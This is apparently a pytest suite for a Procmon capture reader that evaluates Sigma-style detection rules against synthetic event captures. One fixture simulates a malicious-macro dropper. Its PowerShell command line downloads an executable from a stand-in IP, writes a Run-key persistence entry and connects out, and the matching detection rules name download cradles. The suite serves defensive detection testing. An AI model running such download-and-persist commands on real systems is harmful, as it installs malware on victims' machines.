@pytest.mark.parametrize('case', CASES, ids=[c[0] for c in CASES])
def test_rule_matches_brute_force(case, main_capture, tmp_path):
    name, source, detection, pred = case[:4]
    condition = case[4] if len(case) > 4 else ('keywords' if 'keywords' in detection else 'sel')
    path, events = main_capture
    rule = tmp_path / 'rule.yml'
    rule.write_text(rule_yaml(name, source, detection, condition))
    with vantrel_reader.open(path) as cap:
        result = cap.hunt(str(rule))
    report = json.loads(result.schema.metadata[b'vantrel.hunt'])
    assert report['evaluated'] == 1, report
    expected = sorted(i for i, srcs, e in events if source in srcs and pred(e))
    assert sorted(result['event_index'].to_pylist()) == expected


def test_cases_cover_something(main_capture):
    """Each log source has events, so the table's cases are not vacuous."""
    _, events = main_capture
    seen = set().union(*(s for _, s, _ in events))
    assert seen >= {
        'process_creation',
        'process_termination',
        'image_load',
        'file_event',
        'file_access',
        'file_delete',
        'file_rename',
        'file_change',
        'registry_set',
        'registry_add',
        'registry_delete',
        'registry_event',
        'network_connection',
    }


def test_match_columns_and_missing_fields(main_capture, tmp_path):
    path, _ = main_capture
    rule = tmp_path / 'r.yml'
    rule.write_text(
        rule_yaml(
            'cmd',
            'process_creation',
            "sel: {Image|endswith: '\\cmd.exe'}\nf: {Hashes|contains: 'MD5'}\n",
            'sel and not f',
        ).replace('level: medium', 'level: high\ntags:\n  - attack.execution\n  - attack.t1059')
    )
    with vantrel_reader.open(path) as cap:
        t = cap.hunt(str(rule))
        (ev,) = cap.events(
            'process_name == "cmd.exe" and operation == "Process Start"',
            fields=['timestamp', 'image_path'],
        )
    (row,) = t.to_pylist()
    assert row['event_index'] == ev['event_index'] and row['timestamp'] == ev['timestamp']
    assert (row['rule_title'], row['rule_level'], row['rule_tags']) == (
        'cmd',
        'high',
        ['attack.execution', 'attack.t1059'],
    )
    assert dict(row['fields']) == {'Image': ev['image_path']}
    assert row['missing_fields'] == ['Hashes'] and row['process_name'] == 'cmd.exe'


SKIPPED = {
    'unsupported log source': "title: a\nlogsource: {category: process_access, product: windows}\n"
    "detection: {sel: {GrantedAccess: '0x1010'}, condition: sel}\n",
    'linux rule': "title: b\nlogsource: {category: process_creation, product: linux}\n"
    "detection: {sel: {Image: /bin/sh}, condition: sel}\n",
    'placeholder': "title: c\nlogsource: {category: process_creation, product: windows}\n"
    "detection: {sel: {Image|expand: '%admins%'}, condition: sel}\n",
    'time stamp part': "title: d\nlogsource: {category: process_creation, product: windows}\n"
    "detection: {sel: {UtcTime|hour: 3}, condition: sel}\n",
}


def test_skipped_rules_and_parse_errors_are_reported(main_capture, tmp_path):
    path, _ = main_capture
    d = tmp_path / 'rules'
    (d / 'sub').mkdir(parents=True)
    for i, text in enumerate(SKIPPED.values()):
        (d / f'skip{i}.yml').write_text(text)
    (d / 'sub' / 'good.yaml').write_text(
        rule_yaml('good', 'registry_set', "sel: {TargetObject|contains: 'Run'}\n")
    )
    (d / 'broken.yml').write_text("title: [unclosed\n")
    (d / 'notes.txt').write_text("not a rule")
    (d / 'corr.yml').write_text(
        "title: corr\nname: corr\ncorrelation:\n  type: event_count\n  rules: [good]\n"
        "  group-by: [User]\n  timespan: 1h\n  condition: {gte: 3}\n"
    )
    r = subprocess.run(
        [
            sys.executable,
            '-m',
            'vantrel_reader',
            'hunt',
            path,
            str(d),
            '--show-skipped',
            '--format',
            'jsonl',
        ],
        capture_output=True,
        text=True,
    )
    assert r.returncode == 0, r.stderr
    err = r.stderr
    assert 'broken.yml' in err
    assert '6 rules loaded, 1 evaluated, 5 skipped' in err
    assert 'log source not in captures' in err and 'placeholders' in err
    assert 'time stamp part' in err
    assert 'correlation rules are not evaluated' in err
    rows = [json.loads(line) for line in r.stdout.splitlines()]
    assert rows and {row['rule_title'] for row in rows} == {'good'}


def build_persistence(noise=True):
    """A dropper writes a Run key, drops and starts an executable, which
    connects out; ordinary activity around it."""
    b = Builder()
    b.proc('explorer', 3000, 'C:\\Windows\\explorer.exe', 'C:\\Windows\\Explorer.EXE')
    b.proc(
        'word',
        3100,
        'C:\\Program Files\\Microsoft Office\\WINWORD.EXE',
        '"WINWORD.EXE" /n invoice.docm',
        'explorer',
    )
    b.proc(
        'drop',
        3200,
        SYS32 + '\\WindowsPowerShell\\v1.0\\powershell.exe',
        'powershell.exe -w hidden -c iwr http://198.51.100.7/u.exe -o $env:TEMP\\upd.exe',
        'word',
    )
    b.proc('upd', 3300, TEMP + '\\upd.exe', TEMP + '\\upd.exe /silent', 'drop')
    b.proc('edge', 3400, 'C:\\Program Files\\Microsoft\\Edge\\msedge.exe', 'msedge.exe', 'explorer')
    marks = {}
    b.start('word')
    marks['start_ps'] = b.start('drop')
    if noise:
        b.create('word', 'C:\\Users\\bob\\Documents\\invoice.docm', 1)
        b.reg_set(
            'explorer',
            'HKCU\\Software\\Microsoft\\Windows\\CurrentVersion\\Explorer\\Advanced\\HideFileExt',
            REG_DWORD,
            0,
        )
        b.net('edge', NET_CONNECT, '10.0.0.5', 51000, '203.0.113.80', 443)
        b.create('edge', TEMP + '\\edge_cache.tmp', 2)
    marks['drop'] = b.create('drop', TEMP + '\\upd.exe', 2)
    marks['run'] = b.reg_set('drop', RUN + '\\Updater', REG_SZ, TEMP + '\\upd.exe /silent')
    marks['start'] = b.start('upd')
    marks['net'] = b.net('upd', NET_CONNECT, '10.0.0.5', 51001, '198.51.100.7', 8443)
    return b.w, marks


PERSISTENCE_RULES = {
    'run': (
        'registry_set',
        "sel: {TargetObject|contains: '\\CurrentVersion\\Run\\', "
        "Details|contains: ['\\AppData\\Local\\Temp\\', '\\Users\\Public\\']}\n",
    ),
    'drop': (
        'file_event',
        "sel: {TargetFilename|contains: '\\Temp\\', TargetFilename|endswith: '.exe'}\n",
    ),
    'start': (
        'process_creation',
        "sel: {Image|contains: '\\AppData\\Local\\Temp\\', "
        "ParentImage|endswith: '\\powershell.exe'}\n",
    ),
    'start_ps': (
        'process_creation',
        "sel: {Image|endswith: '\\powershell.exe', "
        "ParentImage|endswith: ['\\winword.exe', '\\excel.exe'], "
        "CommandLine|contains: ['iwr ', 'Invoke-WebRequest', 'DownloadFile']}\n",
    ),
    'net': (
        'network_connection',
        "sel: {Image|contains: '\\Temp\\', Initiated: 'true'}\n"
        "filter: {DestinationIp|cidr: ['10.0.0.0/8', '172.16.0.0/12', '192.168.0.0/16']}\n",
    ),
}


def test_persistence_scenario_found_and_nothing_else(tmp_path):
    w, marks = build_persistence()
    path = w.write(tmp_path / 'persist.pml')
    d = tmp_path / 'rules'
    d.mkdir()
    for key, (source, det) in PERSISTENCE_RULES.items():
        cond = 'sel and not filter' if 'filter:' in det else 'sel'
        (d / f'{key}.yml').write_text(rule_yaml(key, source, det, cond))
    ruleset = hunt.load_rules(str(d))
    with vantrel_reader.open(path) as cap:
        t = cap.hunt(ruleset)
    found = sorted(zip(t['rule_title'].to_pylist(), t['event_index'].to_pylist()))
    assert found == sorted(marks.items())
    # and the same rules find nothing in the capture without the attack
    w2, _ = build_persistence()
    w2.events = [e for i, e in enumerate(w2.events) if i not in marks.values()]
    clean = w2.write(tmp_path / 'clean.pml')
    with vantrel_reader.open(clean) as cap:
        assert cap.hunt(ruleset).num_rows == 0


def test_cli_formats_levels_tags_and_several_captures(tmp_path, capsys):
    w, marks = build_persistence()
    path = w.write(tmp_path / 'p.pml')
    other = build_persistence()[0].write(tmp_path / 'q.pml')
    d = tmp_path / 'rules'
    d.mkdir()
    (d / 'run.yml').write_text(
        rule_yaml('run', *PERSISTENCE_RULES['run']).replace(
            'level: medium', 'level: high\ntags: [attack.persistence, attack.t1547.001]'
        )
    )
    (d / 'drop.yml').write_text(
        rule_yaml('drop', *PERSISTENCE_RULES['drop']).replace('level: medium', 'level: low')
    )

    def hunt(*args):
        assert main(['hunt', *args]) == 0
        return capsys.readouterr()

    r = hunt(path, str(d), '--format', 'csv')
    assert r.out.splitlines()[0].startswith('rule_title,rule_id,rule_level')
    assert len(r.out.splitlines()) == 3 and '2 rules loaded, 2 evaluated, 0 skipped' in r.err
    assert [
        json.loads(x)['rule_title']
        for x in hunt(path, str(d), '--format', 'jsonl', '--min-level', 'high').out.splitlines()
    ] == ['run']
    assert [
        json.loads(x)['rule_title']
        for x in hunt(
            path, str(d), '--format', 'jsonl', '--rule-tag', 'attack.t1547'
        ).out.splitlines()
    ] == ['run']
    rows = [json.loads(x) for x in hunt(path, other, str(d), '--format', 'jsonl').out.splitlines()]
    assert sorted((r['capture'], r['rule_title']) for r in rows) == sorted(
        (c, t) for c in (path, other) for t in ('run', 'drop')
    )
    summary = hunt(path, str(d), '--summary', '--format', 'csv').out.splitlines()
    assert summary[0].startswith('matches,rule_level,rule_title')
    assert sorted(s.split(',')[:3] for s in summary[1:]) == [
        ['1', 'high', 'run'],
        ['1', 'low', 'drop'],
    ]
    table = hunt(path, str(d), '--format', 'table').out
    assert 'run' in table and str(marks['run']) in table


def test_capture_without_events_and_closed_capture(tmp_path):
    path = PmlWriter().write(tmp_path / 'empty.pml')
    rule = tmp_path / 'r.yml'
    rule.write_text(rule_yaml('any', 'registry_set', "sel: {TargetObject|contains: 'Run'}\n"))
    cap = vantrel_reader.open(path)
    t = cap.hunt(str(rule))
    assert t.num_rows == 0 and t.column_names[:3] == ['rule_title', 'rule_id', 'rule_level']
    cap.close()
    with pytest.raises(ValueError):
        cap.hunt(str(rule))


def test_event_read_keeps_the_dict_values(pml_file):
    # texts that are not Unicode and time stamps that 64-bit nanoseconds
    # cannot hold come through as the dict read shows them
    from vantrel_reader.text import escape_surrogates

    w = PmlWriter()
    p = w.add_process(process_id=7, process_name='x\ud800y.exe')
    epoch = 116444736000000000
    stamps = [0, epoch, epoch + 1, T0, epoch + (2**63 - 1) // 100 + 1, 2**64 - 1]
    for i, ticks in enumerate(stamps):
        w.add_event(
            p,
            EC_FILE_SYSTEM,
            FS_CREATE,
            timestamp=ticks,
            result=ACCESS_DENIED if i == 3 else SUCCESS,
            detail=fs_detail(f'C:\\bad\udc00name{i}', io=io_create(8, 5)),
        )
        w.add_event(
            p,
            EC_REGISTRY,
            REG_SET,
            timestamp=ticks,
            detail=reg_set_value(f'{RUN}\\v\udc00{i}', REG_SZ, 'C:\\p\ud800.exe'),
        )
    fields = ['timestamp', 'process_index', 'process_name', 'pid', 'operation', 'path', 'detail']
    with vantrel_reader.open(pml_file(w), tz='+01:00') as cap:
        events = [
            e
            for e in cap.events(fields=fields + ['result'])
            if e['operation'] in ('CreateFile', 'RegSetValue') and e['result'] == 'SUCCESS'
        ]
        table, details = hunt.read_events(cap, ['CreateFile', 'RegSetValue'], fields)
    assert len(events) == 11
    assert table.column_names == ['event_index'] + fields[:-1]
    rows = table.to_pylist()
    assert [r['event_index'] for r in rows] == [e['event_index'] for e in events]
    for r, e in zip(rows, events):
        assert r == {k: escape_surrogates(e[k]) if isinstance(e[k], str) else e[k] for k in r}
    assert details == [e['detail'] for e in events]


# Endpoints that text parsing of the path would take apart wrongly: a host
# name holding " -> " and colons (on either end), names on IPv6 addresses,
# ports the capture shows by a service name (one that is not well known). The columns come from the endpoint
# fields; the expected values are written out by hand.
TRICKY_NAMES = {
    '192.0.2.9': 'c2 -> relay:8080.example',
    '2001:db8::7': 'dns:6.example',
    '10.0.0.5': 'ws -> lab:1',
}
TRICKY_CONNECTIONS = [
    ('fe80::1', 50000, '192.0.2.9', 443, True),
    ('10.0.0.5', 49700, '2001:db8::7', 53, False),
    ('2001:db8:0:0:1::1', 50001, '2001:db8::9', 80, True),
]
TRICKY_FIELDS = [
    {
        'Protocol': 'tcp',
        'SourceIp': 'fe80::1',
        'SourceHostname': None,
        'SourcePort': '50000',
        'DestinationIp': '192.0.2.9',
        'DestinationHostname': 'c2 -> relay:8080.example',
        'DestinationPort': '443',
    },
    {
        'Protocol': 'udp',
        'SourceIp': '10.0.0.5',
        'SourceHostname': 'ws -> lab:1',
        'SourcePort': '49700',
        'DestinationIp': '2001:db8::7',
        'DestinationHostname': 'dns:6.example',
        'DestinationPort': '53',
    },
    {
        'Protocol': 'tcp',
        'SourceIp': '2001:db8::1:0:0:1',
        'SourceHostname': None,
        'SourcePort': '50001',
        'DestinationIp': '2001:db8::9',
        'DestinationHostname': None,
        'DestinationPort': '80',
    },
]
# (selection, the connections it matches)
TRICKY_CASES = [
    ("{DestinationHostname: 'c2 -> relay:8080.example'}", [0]),
    ("{DestinationHostname|contains: ' -> '}", [0]),
    ("{DestinationIp: 192.0.2.9, DestinationPort: 443}", [0]),
    ("{SourceIp: 'fe80::1', SourcePort: 50000}", [0]),
    ("{DestinationIp|cidr: '2001:db8::/32'}", [1, 2]),
    ("{DestinationHostname|endswith: '.example', DestinationPort: [53, 443]}", [0, 1]),
    ("{DestinationPort: 80, SourceIp: '2001:db8::1:0:0:1', SourcePort: 50001}", [2]),
    ("{SourceHostname: 'ws -> lab:1', SourcePort: 49700}", [1]),
    ("{SourceIp: 10.0.0.5, DestinationIp: '2001:db8::7'}", [1]),
    ("{DestinationHostname: 'relay'}", []),
    ("{DestinationPort: 8080}", []),
]


@pytest.fixture(scope='module')
def tricky_capture(tmp_path_factory):
    b = Builder()
    b.proc('net', 4100, SYS32 + '\\net.exe', 'net.exe')
    for address, name in TRICKY_NAMES.items():
        b.w.add_host(address, name)
    b.w.add_port(80, 'http')
    b.w.add_port(50001, 'my-service')
    for src, sport, dst, dport, tcp in TRICKY_CONNECTIONS:
        b.net('net', NET_CONNECT if tcp else NET_SEND, src, sport, dst, dport, tcp=tcp)
    path = tmp_path_factory.mktemp('hunt') / 'tricky.pml'
    b.w.write(path)
    with vantrel_reader.open(str(path)) as cap:
        indexes = [e['event_index'] for e in cap.events('event_class == "Network"')]
    assert len(indexes) == len(TRICKY_CONNECTIONS)
    return str(path), indexes


@pytest.mark.parametrize('selection,matched', TRICKY_CASES, ids=[c[0] for c in TRICKY_CASES])
def test_network_columns_from_endpoint_fields(tricky_capture, tmp_path, selection, matched):
    path, indexes = tricky_capture
    rule = tmp_path / 'net.yml'
    rule.write_text(rule_yaml('net', 'network_connection', f'sel: {selection}\n'))
    with vantrel_reader.open(path) as cap:
        result = cap.hunt(str(rule))
    assert sorted(result['event_index'].to_pylist()) == [indexes[i] for i in matched]


def test_network_column_values(tricky_capture, tmp_path):
    path, indexes = tricky_capture
    names = list(TRICKY_FIELDS[0])
    looked_at = ', '.join(f'{n}|exists: true' for n in names)
    rule = tmp_path / 'net.yml'
    rule.write_text(
        rule_yaml(
            'net',
            'network_connection',
            f"sel: {{Protocol: [tcp, udp]}}\nf: {{{looked_at}}}\n",
            'sel or f',
        )
    )
    with vantrel_reader.open(path) as cap:
        rows = cap.hunt(str(rule)).to_pylist()
    got = {r['event_index']: dict(r['fields']) for r in rows}
    assert got == dict(zip(indexes, TRICKY_FIELDS))
